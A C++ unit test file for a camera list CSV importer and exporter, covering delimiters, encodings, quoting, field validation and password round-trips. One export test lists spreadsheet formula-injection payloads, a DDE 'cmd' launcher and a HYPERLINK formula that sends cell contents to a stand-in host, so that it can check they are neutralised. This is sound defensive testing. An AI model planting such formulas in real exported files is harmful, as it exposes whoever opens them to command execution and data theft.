#include "Storage/CameraListFile.h"
#include "support/TestSupport.h"

#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

#include <nlohmann/json.hpp>

using namespace daze;
using CameraListFile::Entry;
using CameraListFile::RowError;

namespace daze {
// Passwords are printed as set/unset only: test logs are logs too.
void PrintTo(const CameraConfig &c, std::ostream *os)
{
    *os << "{" << c.name.toStdString() << " " << c.host.toStdString() << ":" << c.port
        << " user=" << c.username.toStdString() << " tls=" << c.useTLS << " " << toJson(c.transport).dump()
        << " onvif=" << (c.onvifPort ? int(*c.onvifPort) : -1) << " lens2=" << bool(c.secondLens) << "}";
}
namespace CameraListFile {
void PrintTo(const Entry &e, std::ostream *os)
{
    daze::PrintTo(e.camera, os);
    *os << (e.password ? " password set" : " no password");
}
void PrintTo(const RowError &e, std::ostream *os)
{
    *os << e.text().toStdString();
}
} // namespace CameraListFile
} // namespace daze

namespace {

CameraConfig camera(QString name, QString host, quint16 port, QString user, CameraTransport transport,
                    bool tls = false)
{
    CameraConfig c;
    c.name = std::move(name);
    c.host = std::move(host);
    c.port = port;
    c.username = std::move(user);
    c.transport = std::move(transport);
    c.useTLS = tls;
    return c;
}

// Parsing draws fresh UUIDs; everything else must match.
QList<Entry> withoutIds(QList<Entry> entries)
{
    for (Entry &e : entries)
        e.camera.id = QUuid();
    return entries;
}

QByteArray fixture(const QString &name)
{
    QFile file(test::testDataPath(QStringLiteral("camera_lists/") + name));
    if (!file.open(QIODevice::ReadOnly))
        return {};
    return file.readAll();
}

const QString kFingerprint = QStringLiteral(
    "ab:cd:ef:01:23:45:67:89:ab:cd:ef:01:23:45:67:89:ab:cd:ef:01:23:45:67:89:ab:cd:ef:01:23:45:67:89");

// What the LibreOffice sheet holds, whatever delimiter or character set it was saved with.
QList<Entry> sheetEntries()
{
    CameraConfig cafe = camera(
        QStringLiteral("Café Entrance"), QStringLiteral("192.168.1.20"), 554, QStringLiteral("admin"),
        DirectRTSP { QStringLiteral("/Streaming/Channels/101"), QStringLiteral("/Streaming/Channels/102") });
    cafe.onvifPort = 8000;
    return {
        { cafe, QStringLiteral("pässword") },
        { camera(QStringLiteral("Garage, rear \"west\""), QStringLiteral("cam-garage.local"), 322,
                 QStringLiteral("viewer"),
                 DirectRTSP { QStringLiteral("stream1"), QStringLiteral("stream1") }, true),
          std::nullopt },
        { camera(QStringLiteral("Hall\nNorth"), QStringLiteral("10.0.0.5"), 88, QStringLiteral("admin"),
                 NVRChannelIndex { 2 }),
          QStringLiteral("secret") },
        { camera(QStringLiteral("Straße Ost"), QStringLiteral("10.0.0.6"), 554, QStringLiteral("admin"),
                 ReolinkNVRChannel { 1, QStringLiteral("9527000ABCDEF"),
                                     QStringLiteral("h264Preview_02_main"),
                                     QStringLiteral("h264Preview_02_sub"), 9000 }),
          QStringLiteral("pw0123") },
        { camera(QStringLiteral("Tor €"), QStringLiteral("nvr.example"), 8322, QString(),
                 LumoraNVRChannel { QStringLiteral("cam-7"), 8443, kFingerprint, true }, true),
          QStringLiteral("token-123") },
        { camera(QStringLiteral("10.0.0.9"), QStringLiteral("10.0.0.9"), 322, QStringLiteral("guest"),
                 DirectRTSP { QStringLiteral("live/ch1"), QStringLiteral("live/ch1") }, true),
          QStringLiteral("g@st") },
    };
}

// Line 1 is a comment row, line 2 the header; "Hall / North" spans lines 5 and 6.
const QList<RowError> kSheetErrors {
    { 9, QStringLiteral("no host") },
    { 10, QStringLiteral("type “ptz” isn't rtsp, foscam-nvr, reolink-nvr or lumora-nvr") },
    { 12, QStringLiteral("port “70000” isn't a number from 1 to 65535") },
    { 13, QStringLiteral("channel “0” isn't a number from 1 to 256") },
};

class LibreOfficeExport : public testing::TestWithParam<const char *>
{
};

} // namespace

TEST_P(LibreOfficeExport, ReadsEveryCameraAndEveryRejectedRow)
{
    const QByteArray bytes = fixture(QString::fromLatin1(GetParam()));
    ASSERT_FALSE(bytes.isEmpty());
    const auto text = CameraListFile::decode(bytes);
    ASSERT_TRUE(text);
    const auto parsed = CameraListFile::parse(*text);
    EXPECT_EQ(withoutIds(parsed.entries), sheetEntries());
    EXPECT_EQ(parsed.errors, kSheetErrors);
}

INSTANTIATE_TEST_SUITE_P(Files, LibreOfficeExport,
                         testing::Values("cameras-comma-utf8.csv", "cameras-semicolon-utf8.csv",
                                         "cameras-tab-utf8.csv", "cameras-comma-cp1252.csv",
                                         "cameras-semicolon-cp1252.csv"),
                         [](const auto &info) {
                             QString name = QString::fromLatin1(info.param);
                             name.chop(4);
                             return name.replace(QLatin1Char('-'), QLatin1Char('_')).toStdString();
                         });

TEST(CameraListDecode, ByteOrderMarkAndCharacterSets)
{
    const QByteArray utf8 = fixture(QStringLiteral("cameras-comma-utf8.csv"));
    EXPECT_EQ(CameraListFile::decode("\xEF\xBB\xBF" + utf8), CameraListFile::decode(utf8));
    // Only one mark is dropped; a second one is text.
    EXPECT_EQ(CameraListFile::decode("\xEF\xBB\xBF\xEF\xBB\xBFx"), QStringLiteral("\uFEFFx"));
    // Not UTF-8, so Windows-1252: the euro sign and the typographic quotes of 0x80-0x9F.
    EXPECT_EQ(CameraListFile::decode("\x80 \x93q\x94 \xE9"), QStringLiteral("€ “q” é"));
    // A UTF-8 sequence cut off at the end is no UTF-8 text.
    EXPECT_EQ(CameraListFile::decode("caf\xC3"), QStringLiteral("cafÃ"));
    // The five bytes Windows-1252 leaves undefined make the file unreadable.
    for (const char *undefined : { "\x81", "\x8D", "\x8F", "\x90", "\x9D" })
        EXPECT_FALSE(CameraListFile::decode(QByteArray("name,host\n") + undefined))
            << int(undefined[0] & 0xFF);
    EXPECT_EQ(CameraListFile::decode(QByteArray()), QString());
}

namespace {

struct RowCase
{
    const char *name;
    QString text;
    QList<Entry> entries;
    QList<RowError> errors;
};

void PrintTo(const RowCase &c, std::ostream *os)
{
    *os << c.name;
}

class CameraListParse : public testing::TestWithParam<RowCase>
{
};

Entry direct(QString name, QString host, quint16 port, QString path, std::optional<QString> password = {},
             bool tls = false, QString user = {})
{
    return { camera(std::move(name), std::move(host), port, std::move(user), DirectRTSP { path, path }, tls),
             std::move(password) };
}

} // namespace

TEST_P(CameraListParse, ReadsRows)
{
    const RowCase &c = GetParam();
    const auto parsed = CameraListFile::parse(c.text);
    EXPECT_EQ(withoutIds(parsed.entries), c.entries);
    EXPECT_EQ(parsed.errors, c.errors);
}

INSTANTIATE_TEST_SUITE_P(
    Delimiters, CameraListParse,
    testing::Values(RowCase { "SemicolonHeaderWithAliases",
                              "Name;IP;Port;User;Password;Path\nGate;10.0.0.1;8554;admin;pw;live\n",
                              { direct("Gate", "10.0.0.1", 8554, "live", "pw", false, "admin") } },
                    RowCase { "OneCommaTwoSemicolonsIsSemicolon",
                              "host;path;note,x\nh;p,q;A,B\n",
                              { direct("h", "h", 554, "p,q") } },
                    RowCase { "CommaSemicolonTieIsComma",
                              "url,note;x\nrtsp://h/p;q,A;B\n",
                              { direct("h", "h", 554, "p;q") } },
                    RowCase { "LoneTabIsTab", "host\tpath\nh\tp,q\n", { direct("h", "h", 554, "p,q") } },
                    RowCase { "NoDelimiterIsComma", "url\nrtsp://h/p;q\n", { direct("h", "h", 554, "p;q") } },
                    RowCase { "CommentsAndBlanksBeforeHeaderKeepPhysicalLines",
                              "# cameras; exported\n\n  \t\nname,host\nA,h\n",
                              {},
                              { { 5, "no main_path (the stream's RTSP path) or url" } } },
                    RowCase { "OtherLineBreaks",
                              "host,path\rh1,p\r\nh2,p\vh3,p\fh4,p\u0085h5,p\u2028h6,p\u2029h7,p",
                              { direct("h1", "h1", 554, "p"), direct("h2", "h2", 554, "p"),
                                direct("h3", "h3", 554, "p"), direct("h4", "h4", 554, "p"),
                                direct("h5", "h5", 554, "p"), direct("h6", "h6", 554, "p"),
                                direct("h7", "h7", 554, "p") } }),
    [](const auto &info) { return std::string(info.param.name); });

INSTANTIATE_TEST_SUITE_P(Quotes, CameraListParse,
                         testing::Values(RowCase { "BreakInsideQuotesKeepsLaterLineNumbers",
                                                   "name,host,path\n\"A\nB\",h,p\nC,,p\n",
                                                   { direct("A\nB", "h", 554, "p") },
                                                   { { 4, "no host" } } },
                                         RowCase { "DoubledQuoteIsOneQuote",
                                                   "name,host,path\n\"say \"\"hi\"\"\",h,p\n",
                                                   { direct("say \"hi\"", "h", 554, "p") } },
                                         RowCase { "QuoteInsideUnquotedFieldIsText",
                                                   "name,host,path\na\"b,h,p\n",
                                                   { direct("a\"b", "h", 554, "p") } },
                                         RowCase { "QuoteAfterLeadingBlankIsText",
                                                   "name,host,path\n \"a\",h,p\n",
                                                   { direct("\"a\"", "h", 554, "p") } },
                                         RowCase { "TextRightAfterClosingQuoteJoinsField",
                                                   "name,host,path\n\"ab\"c,h,p\n",
                                                   { direct("abc", "h", 554, "p") } },
                                         RowCase { "UnterminatedQuoteTakesTheRest",
                                                   "host,path,name\nh,p,\"a,b\nc",
                                                   { direct("a,b\nc", "h", 554, "p") } },
                                         RowCase { "QuotedCommentIsStillAComment",
                                                   "host,path\n\"# note\",x\nh,p\n",
                                                   { direct("h", "h", 554, "p") } }),
                         [](const auto &info) { return std::string(info.param.name); });

INSTANTIATE_TEST_SUITE_P(
    Header, CameraListParse,
    testing::Values(
        RowCase {
            "NoHostOrUrlColumn",
            "# x\nname,ip address\nA,h\n",
            {},
            { { 2, "the first row must name the columns, with at least “name” and “host” (or “url”)" } } },
        RowCase { "NothingButComments", "# a\n\n,,\n", {}, {} },
        RowCase { "NormalisedNamesAndLaterDuplicateWins",
                  " MAIN-PATH ,Host,Lens2 Sub Path,lens2_main_path,,host\np,ignored,ls,lm,junk,h\n",
                  { [] {
                      Entry e = direct("h", "h", 554, "p");
                      e.camera.secondLens = LensStreams { "lm", "ls" };
                      return e;
                  }() } },
        RowCase { "ShortAndLongRows",
                  "host,path,name\nh,p\nh2,p2,N,extra,more\n",
                  { direct("h", "h", 554, "p"), direct("N", "h2", 554, "p2") } }),
    [](const auto &info) { return std::string(info.param.name); });

INSTANTIATE_TEST_SUITE_P(
    Values, CameraListParse,
    testing::Values(
        RowCase { "UrlOnly",
                  "url\nrtsp://user:pa%3Ass@cam.local:8554/stream1\n",
                  { direct("cam.local", "cam.local", 8554, "stream1", "pa:ss", false, "user") } },
        RowCase { "RtspsUrlWithoutPortTurnsTlsOn",
                  "url\nrtsps://cam/s\n",
                  { direct("cam", "cam", 322, "s", {}, true) } },
        RowCase { "UrlWithPortZeroIsRefused_ARowPortStillWins",
                  "url,port\nrtsp://cam:0/s,\nrtsp://cam:0/t,8554\n",
                  { direct("cam", "cam", 8554, "t") },
                  { { 2, "port “0” isn't a number from 1 to 65535" } } },
        RowCase { "RowColumnsWinOverUrl",
                  "host,port,user,password,path,tls,url\nh,10,me,,mine,no,rtsps://u:p@other:20/theirs\n",
                  { direct("h", "h", 10, "mine", "p", false, "me") } },
        RowCase { "TlsSpellings",
                  "host,path,tls\nh,a,Y\nh,b,On\nh,c,rtsps\nh,d,OFF\nh,e,maybe\n",
                  { direct("h", "h", 322, "a", {}, true), direct("h", "h", 322, "b", {}, true),
                    direct("h", "h", 322, "c", {}, true), direct("h", "h", 554, "d") },
                  { { 6, "tls “maybe” isn't yes or no" } } },
        RowCase { "TypeAliases",
                  "type,host,path,channel\nRTSPS,h,p,\nDirect Camera,h,p,\nReolink_NVR,h,,\n",
                  { direct("h", "h", 554, "p") },
                  { { 3, "type “Direct Camera” isn't rtsp, foscam-nvr, reolink-nvr or lumora-nvr" },
                    { 4, "no channel (a Reolink NVR camera needs its channel number)" } } },
        RowCase {
            "Numbers",
            "host,path,port\nh,a, 554 \nh,b,+80\nh,c,70000\nh,d,0x10\nh,e,-1\nh,f,99999999999999999999\n",
            { direct("h", "h", 554, "a"), direct("h", "h", 80, "b") },
            { { 4, "port “70000” isn't a number from 1 to 65535" },
              { 5, "port “0x10” isn't a number from 1 to 65535" },
              { 6, "port “-1” isn't a number from 1 to 65535" },
              { 7, "port “99999999999999999999” isn't a number from 1 to 65535" } } },
        RowCase { "NumbersCheckedWhereTheTypeDoesNotUseThem",
                  "type,host,channel,onvif_port\nnvr,h,1,0\n",
                  {},
                  { { 2, "onvif_port “0” isn't a number from 1 to 65535" } } },
        RowCase {
            "FoscamChannelNamesTheCamera",
            "type,host,channel\nfoscam,nvr.local,3\nfoscam,nvr.local,\n",
            { { camera("nvr.local channel 3", "nvr.local", 88, {}, NVRChannelIndex { 2 }), std::nullopt } },
            { { 3, "no channel (a Foscam NVR camera needs its channel number)" } } },
        RowCase { "ReolinkDefaults",
                  "type,host,channel,name\nreolink,r,1,Yard\n",
                  { { camera("Yard", "r", 554, {},
                             ReolinkNVRChannel { 0, {}, "h264Preview_01_main", "h264Preview_01_sub", 9000 }),
                      std::nullopt } } },
        RowCase { "LumoraFingerprints",
                  "type,host,nvr_camera,tls_fingerprint,sub_path\n"
                  "lumora,n,c1,"
                      + QString(63, QLatin1Char('a'))
                      + ",sub\n"
                        "lumora,n,c2,"
                      + QString(64, QLatin1Char('b')) + ",SUB\nlumora,n,,x,\n",
                  { { camera("n", "n", 8322, {},
                             LumoraNVRChannel { "c2", 8443, QString(64, QLatin1Char('b')), false }, true),
                      std::nullopt } },
                  { { 2, "no tls_fingerprint (the NVR's SHA-256 certificate fingerprint)" },
                    { 4, "no nvr_camera (a Lumora-NVR camera needs its id on the NVR)" } } },
        RowCase { "EmptyPasswordIsNone", "host,path,password\nh,p,\n", { direct("h", "h", 554, "p") } }),
    [](const auto &info) { return std::string(info.param.name); });

// What reaches sockets and request lines is checked; the report never shows a password or a
// control character.
INSTANTIATE_TEST_SUITE_P(
    OutsideText, CameraListParse,
    testing::Values(
        RowCase { "HostWithSpace", "host,path\n\"ca m\",p\n", {}, { { 2, "host “ca m” has spaces" } } },
        RowCase {
            "HostWithLineBreak", "host,path\n\"cam\nx\",p\n", {}, { { 2, "host has control characters" } } },
        RowCase { "HostNotAName",
                  "host,path\ncam/x,p\n[fe80::1],p\n",
                  {},
                  { { 2, "host “cam/x” isn't a host name or address" },
                    { 3, "host “[fe80::1]” isn't a host name or address" } } },
        RowCase { "PathWithSpace",
                  "host,path,sub_path\nh,a b,s\nh,a,\"s\x01\"\n",
                  {},
                  { { 2, "main_path “a b” has spaces" }, { 3, "sub_path has control characters" } } },
        RowCase { "UserWithLineEnd",
                  "host,path,user\nh,p,\"ad\r\nmin\"\nh,p,Jane Doe\n",
                  { direct("h", "h", 554, "p", {}, false, "Jane Doe") },
                  { { 2, "username has control characters" } } },
        RowCase { "LensPathWithSpace",
                  "host,path,lens2_main_path\nh,p,\"x y\"\n",
                  {},
                  { { 2, "lens2_main_path “x y” has spaces" } } },
        RowCase { "BadUrlLosesItsCredentials",
                  "url\nhttp://admin:s3cret@cam/x\n",
                  {},
                  { { 2, "url “http://cam/x” isn't an rtsp:// address" } } }),
    [](const auto &info) { return std::string(info.param.name); });

TEST(CameraListExport, QuotesOnlyWhatNeedsIt)
{
    CameraConfig c = camera("Gate, \"north\"", "h", 554, " admin", DirectRTSP { "#live", "a;b" });
    const QString text = CameraListFile::exportText({ c });
    EXPECT_EQ(text,
              "name,type,host,port,username,main_path,sub_path,channel,tls,onvif_port,lens2_main_path,"
              "lens2_sub_path,reolink_uid,media_port,nvr_camera,https_port,tls_fingerprint\n"
              "\"Gate, \"\"north\"\"\",rtsp,h,554,\" admin\",\"#live\",\"a;b\",,,,,,,,,,\n");
    // A line separator inside a value is a line break to the reader, so it is quoted too.
    c.name = QStringLiteral("a\u2028b");
    EXPECT_TRUE(CameraListFile::exportText({ c }).contains(QStringLiteral("\n\"a\u2028b\",")));
}

TEST(CameraListExport, WithPasswordsReimportsEqualCameras)
{
    CameraConfig front = camera("Front", "Cam.Local", 8554, "admin", DirectRTSP { "/main", "sub" }, true);
    front.onvifPort = 8080;
    front.secondLens = LensStreams { "lens2/main", "lens2/sub" };
    const QList<CameraConfig> cameras {
        front,
        camera("Hall \"A\", left", "10.0.0.5", 88, "", NVRChannelIndex { 15 }),
        camera("Yard", "10.0.0.6", 554, "u",
               ReolinkNVRChannel { 3, "UID1", "h265Preview_04_main", "h265Preview_04_sub", 9001 }),
        camera("Tor", "nvr", 8322, "", LumoraNVRChannel { "c/1?x", 9443, kFingerprint, false }, true),
        camera("Tor 2", "nvr", 8322, "", LumoraNVRChannel { "c2", 9443, kFingerprint, true }, true),
    };
    QHash<QUuid, QString> stored;
    QList<Entry> expected;
    for (CameraConfig c : cameras) {
        c.id = QUuid::createUuid();
        const QString password = c.name == "Hall \"A\", left" ? QString() : "p,\"w\";" + c.name;
        if (!password.isEmpty())
            stored.insert(c.id, password);
        expected.append({ c, password.isEmpty() ? std::nullopt : std::optional(password) });
    }
    QList<CameraConfig> configured;
    for (const Entry &e : expected)
        configured.append(e.camera);

    const QString text = CameraListFile::exportText(configured, [&](const QUuid &id) {
        return stored.contains(id) ? std::optional(stored[id]) : std::nullopt;
    });
    EXPECT_EQ(text.section(QLatin1Char('\n'), 0, 0).count(QLatin1Char(',')), 17); // 18 columns

    const auto parsed = CameraListFile::parse(*CameraListFile::decode(CameraListFile::encode(text)));
    EXPECT_TRUE(parsed.errors.isEmpty());
    ASSERT_EQ(parsed.entries.size(), expected.size());
    for (qsizetype i = 0; i < expected.size(); ++i) {
        Entry want = expected[i];
        want.camera.id = parsed.entries[i].camera.id;
        EXPECT_EQ(parsed.entries[i], want);
        EXPECT_EQ(CameraListFile::identity(parsed.entries[i].camera),
                  CameraListFile::identity(expected[i].camera));
    }
}

// A value a spreadsheet would take for a formula is written with one "'" in front, inside
// quotes, and reads back exactly; so is one that already begins with "'".
TEST(CameraListExport, FormulaLikeValuesAreTextAndComeBackExactly)
{
    const QStringList values {
        QStringLiteral("=cmd|' /C calc'!A0"),
        QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"open\")"),
        QStringLiteral("+1-2"),
        QStringLiteral("-x"),
        QStringLiteral("@SUM(1)"),
        QStringLiteral("\t=1"),
        QStringLiteral("\r=1"),
        QStringLiteral("'=1"),
        QStringLiteral("''"),
        QStringLiteral("'plain"),
        QStringLiteral("'"),
        QStringLiteral("a=b"),
        QStringLiteral("-"),
    };
    QList<CameraConfig> cameras;
    QHash<QUuid, QString> passwords;
    for (const QString &value : values) {
        // A user name goes into a header: control characters are refused there on import.
        const QString user = value.front().isPrint() ? value : QStringLiteral("u");
        CameraConfig c = camera(value, QStringLiteral("10.0.0.%1").arg(cameras.size() + 1), 554, user,
                                DirectRTSP { "live", "live" });
        c.id = QUuid::createUuid();
        passwords.insert(c.id, value);
        cameras.append(c);
    }
    const QString text = CameraListFile::exportText(
        cameras, [&](const QUuid &id) { return std::optional(passwords.value(id)); });
    EXPECT_TRUE(text.contains(QStringLiteral("\n\"'=cmd|' /C calc'!A0\",rtsp,"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("\n\"''=1\",rtsp,"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("\na=b,rtsp,"))) << "only a value that begins like a formula";

    const auto parsed = CameraListFile::parse(*CameraListFile::decode(CameraListFile::encode(text)));
    EXPECT_TRUE(parsed.errors.isEmpty());
    ASSERT_EQ(parsed.entries.size(), values.size());
    for (qsizetype i = 0; i < values.size(); ++i) {
        SCOPED_TRACE(values[i].toStdString());
        EXPECT_EQ(parsed.entries[i].camera.name, values[i]);
        EXPECT_EQ(parsed.entries[i].camera.username, cameras[i].username);
        EXPECT_EQ(parsed.entries[i].password, std::optional(values[i]));
    }
}

TEST(CameraListIdentity, KeysByDeviceAndStream)
{
    const auto id = [](CameraConfig c) { return CameraListFile::identity(c); };
    EXPECT_EQ(id(camera("a", "CAM", 554, "x", DirectRTSP { "//live", "s" })),
              id(camera("b", "cam", 554, "y", DirectRTSP { "live", "t" })));
    EXPECT_EQ(id(camera("a", "CAM", 554, "x", DirectRTSP { "//live", "s" })), "rtsp cam:554/live");
    EXPECT_NE(id(camera("a", "cam", 554, "", DirectRTSP { "live", "" })),
              id(camera("a", "cam", 8554, "", DirectRTSP { "live", "" })));
    EXPECT_EQ(id(camera("a", "NVR", 88, "", NVRChannelIndex { 2 })), "foscam-nvr nvr 2");
    EXPECT_EQ(id(camera("a", "nvr", 9000, "", NVRChannelIndex { 2 })), "foscam-nvr nvr 2");
    EXPECT_EQ(id(camera("a", "NVR", 554, "", ReolinkNVRChannel { 4, "u", "m", "s", 9000 })),
              "reolink-nvr nvr 4");
    EXPECT_EQ(id(camera("a", "Srv", 8322, "", LumoraNVRChannel { "Cam-1", 8443, "", false })),
              "lumora-nvr srv Cam-1");
}

TEST(CameraListFileRead, RefusesWhatIsNoCameraList)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString big = dir.filePath("big.csv");
    {
        QFile file(big);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        // Sparse: the size alone must refuse it, without reading 16 MiB.
        ASSERT_TRUE(file.resize(CameraListFile::kMaxFileBytes + 1));
    }
    const QString justRight = dir.filePath("fits.csv");
    {
        QFile file(justRight);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("host,path\nh,p\n");
        ASSERT_TRUE(file.resize(CameraListFile::kMaxFileBytes));
    }
    using Outcome = CameraListFile::FileRead::Outcome;
    EXPECT_EQ(CameraListFile::readFile(big).outcome, Outcome::TooLarge);
    EXPECT_EQ(CameraListFile::readFile(dir.path()).outcome, Outcome::Unreadable);
    EXPECT_EQ(CameraListFile::readFile(dir.filePath("missing.csv")).outcome, Outcome::Unreadable);
    const auto fits = CameraListFile::readFile(justRight);
    EXPECT_EQ(fits.outcome, Outcome::Read);
    EXPECT_EQ(fits.text.size(), CameraListFile::kMaxFileBytes);
}

TEST(CameraListFileRead, LoadsSeveralFilesIntoOneReport)
{
    QTemporaryDir dir;
    const QString first = dir.filePath("first.csv");
    QFile file(first);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("host,path\nh,p\n,p\n");
    file.close();

    const auto one = CameraListFile::load({ first });
    EXPECT_EQ(one.entries.size(), 1);
    EXPECT_EQ(one.errorLines, QStringList { "Line 3: no host." });

    const auto two = CameraListFile::load({ first, dir.filePath("gone.csv"), dir.path() });
    EXPECT_EQ(two.entries.size(), 1);
    EXPECT_EQ(two.errorLines,
              (QStringList { "first.csv, Line 3: no host.", "gone.csv couldn't be read.",
                             QFileInfo(dir.path()).fileName() + " couldn't be read." }));
}
